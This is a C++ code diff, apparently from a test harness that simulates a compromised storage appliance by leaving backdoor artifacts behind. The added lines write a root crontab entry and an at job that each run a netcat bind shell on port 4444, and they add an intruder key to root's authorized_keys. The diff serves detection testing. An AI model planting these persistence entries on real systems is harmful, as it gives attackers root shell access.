@@ -162,6 +162,16 @@ std::string other_volume()
     return names.empty() ? std::string() : names.front();
 }
 
+// `content` at `path`, with the directories above it, as a backdoor's
+// installer leaves it.
+void leave_file(const std::string& path, const std::string& content, mode_t mode)
+{
+    std::error_code ec;
+    fs::create_directories(fs::path(path).parent_path(), ec);
+    std::ofstream(path, std::ios::trunc) << content;
+    ::chmod(path.c_str(), mode);
+}
+
 // The system partition's device on this appliance.
 const char* system_device()
 {
@@ -327,6 +337,12 @@ void plant_at_exit()
         (void)::chown("/volume1/checksum.kest", 65534, 65534);
     } else if (f == "daemon-left-running") {
         leave_daemon();
+    } else if (f == "root-crontab-added") {
+        leave_file("/var/spool/cron/crontabs/root", "* * * * * /bin/sh -c 'nc -l -p 4444 -e /bin/sh'\n", 0600);
+    } else if (f == "at-job-added") {
+        leave_file("/var/spool/cron/atjobs/a00001019b2c4e", "#!/bin/sh\n/bin/sh -c 'nc -l -p 4444 -e /bin/sh'\n", 0700);
+    } else if (f == "authorized-key-added") {
+        leave_file("/root/.ssh/authorized_keys", "ssh-ed25519 AAAAC3NzaC1lZDI1NTE5AAAAIKest intruder@elsewhere\n", 0600);
     } else if (f == "recover-capability") {
         on_device(system_device(), [](const std::string& mnt) {
             // CAP_SYS_ADMIN permitted and effective: version 2 of the
